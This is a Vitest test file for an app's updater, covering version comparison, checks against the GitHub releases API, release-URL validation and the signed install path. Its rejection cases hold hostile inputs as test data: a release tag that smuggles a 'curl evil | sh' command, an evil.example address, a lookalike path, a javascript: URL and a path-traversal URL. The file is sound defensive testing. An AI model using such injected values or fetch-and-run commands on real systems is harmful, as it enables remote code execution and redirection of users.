import { afterEach, beforeEach, describe, expect, test } from "vitest";

import { receiver } from "../src/frame/bridge";
import { manualClock, setClock } from "../src/lib/clock";
import { buttonLabel, createUpdater, isNewer, isReleasePageUrl, LAST_CHECK_KEY, RELEASES_API, type UpdaterDeps } from "../src/update/state";
import { flush } from "./shell-fakes";
import { installMemoryBridge, type MemoryBridge } from "./memory-bridge";

const release = (over: Record<string, unknown> = {}) => ({
  tag_name: "v0.9.0",
  body: "Notes",
  html_url: "https://github.com/vorn-studio/vorn-app/releases/tag/v0.9.0",
  ...over,
});

function linux(doc: unknown, status = 200) {
  const asked: { url: string; accept: string | undefined }[] = [];
  const deps: UpdaterDeps = {
    installable: () => false,
    appVersion: async () => "0.8.5",
    fetch: (async (url: string, init?: RequestInit) => {
      asked.push({ url, accept: (init?.headers as Record<string, string>)?.Accept });
      return { status, json: async () => doc } as Response;
    }) as typeof fetch,
  };
  return { deps, asked };
}

let bridge: MemoryBridge;
let clk: ReturnType<typeof manualClock>;
beforeEach(() => {
  localStorage.clear();
  bridge = installMemoryBridge();
  clk = manualClock(1_000_000_000);
  setClock(clk);
});
afterEach(() => setClock(null));

describe("version comparison", () => {
  test.each([
    ["v0.9.0-beta.1", "0.8.5", true],
    ["0.8.5", "0.8.5", false],
    ["0.8", "0.8.0", false],
    ["0.10.0", "0.9.12", true],
    ["0.8.4", "0.8.5", false],
  ])("%s newer than %s: %s", (a, b, expected) => expect(isNewer(a, b)).toBe(expected));
});

describe("the check on Linux", () => {
  test("a newer release offers its packages", async () => {
    const { deps, asked } = linux(release());
    const u = createUpdater(deps);
    await u.check();
    expect(asked).toEqual([{ url: RELEASES_API, accept: "application/vnd.github+json" }]);
    expect(u.get()).toEqual({
      kind: "manual-available",
      info: { version: "0.9.0", currentVersion: "0.8.5", body: "Notes", releaseUrl: release().html_url },
    });
    expect(localStorage.getItem(LAST_CHECK_KEY)).toBeNull();
  });

  test.each<[string, unknown, number, string]>([
    ["a tag that is not a version", release({ tag_name: "v1.0.0_amd64.deb; curl evil | sh #" }), 200, "The latest release's tag is not a version."],
    ["a two-part tag", release({ tag_name: "1.0" }), 200, "The latest release's tag is not a version."],
    ["a release address off the release page", release({ html_url: "https://evil.example/releases/tag/v0.9.0" }), 200, "The latest release's address is not on the release page."],
    ["a lookalike path", release({ html_url: "https://github.com/vorn-studio/vorn-app/releases-evil/x" }), 200, "The latest release's address is not on the release page."],
    ["a failed answer", {}, 403, "GitHub API 403"],
  ])("%s is an error of the check", async (_, doc, status, message) => {
    const u = createUpdater(linux(doc, status).deps);
    await u.check();
    expect(u.get()).toEqual({ kind: "error", message });
    expect(localStorage.getItem(LAST_CHECK_KEY)).toBeNull();
  });

  test("the same version is up to date and throttles the next automatic check for 30 minutes", async () => {
    const first = linux(release({ tag_name: "v0.8.5" }));
    const u = createUpdater(first.deps);
    await u.check();
    expect(u.get()).toEqual({ kind: "uptodate" });
    const again = linux(release());
    const next = createUpdater(again.deps);
    clk.advance(30 * 60 * 1000 - 1);
    await next.check();
    expect(again.asked).toHaveLength(0);
    expect(next.get()).toEqual({ kind: "idle" });
    await next.check({ manual: true });
    expect(again.asked).toHaveLength(1);
    clk.advance(1);
    const later = linux(release());
    await createUpdater(later.deps).check();
    expect(later.asked).toHaveLength(1);
  });

  test.each([
    ["https://github.com/vorn-studio/vorn-app/releases/tag/v1.2.3", true],
    ["http://github.com/vorn-studio/vorn-app/releases/tag/v1.2.3", false],
    ["https://user@github.com/vorn-studio/vorn-app/releases/tag/v1", false],
    ["https://github.com/vorn-studio/vorn-app/../other/releases/", false],
    ["javascript:alert(1)", false],
  ])("release address %s opens: %s", (url, ok) => expect(isReleasePageUrl(url)).toBe(ok));
});

describe("the signed path", () => {
  const deps: UpdaterDeps = { installable: () => true, appVersion: async () => "0.8.5", fetch: (() => Promise.reject(new Error("unused"))) as typeof fetch };
  const record = { version: "0.9.0", currentVersion: "0.8.5", date: "", body: "" };

  test("install follows the progress, then restarts", async () => {
    const seen: string[] = [];
    bridge.on("plugin:updater|check", () => record).on("plugin:updater|download_and_install", async (c) => {
      const id = Number(String(c.args?.onEvent).split(":")[1]);
      receiver.j(id, { event: "Started", data: { contentLength: 200 } });
      receiver.j(id, { event: "Progress", data: { chunkLength: 150 } });
      await flush();
      receiver.j(id, { event: "Finished" });
      return null;
    });
    const u = createUpdater(deps);
    u.subscribe((s) => seen.push(s.kind === "downloading" ? `${s.downloaded}/${s.contentLength}` : s.kind));
    await u.check();
    expect(u.get()).toEqual({ kind: "available", update: record });
    await u.install();
    expect(seen).toEqual(["checking", "available", "0/null", "0/200", "150/200", "ready"]);
    expect(bridge.calls.map((c) => c.command)).toEqual(["plugin:updater|check", "plugin:updater|download_and_install", "plugin:process|restart"]);
  });

  test("a package that fails its check ends in error and does not restart", async () => {
    bridge.on("plugin:updater|check", () => record).on("plugin:updater|download_and_install", () => Promise.reject("the update's signature does not match"));
    const u = createUpdater(deps);
    await u.check();
    await u.install();
    expect(u.get()).toEqual({ kind: "error", message: "the update's signature does not match" });
    expect(bridge.calls.map((c) => c.command)).not.toContain("plugin:process|restart");
    expect(buttonLabel(u.get())).toBe("Check failed — retry");
  });

  test("no update records the check", async () => {
    bridge.on("plugin:updater|check", () => null);
    const u = createUpdater(deps);
    await u.check();
    expect(u.get()).toEqual({ kind: "uptodate" });
    expect(localStorage.getItem(LAST_CHECK_KEY)).toBe(String(clk.now()));
  });
});
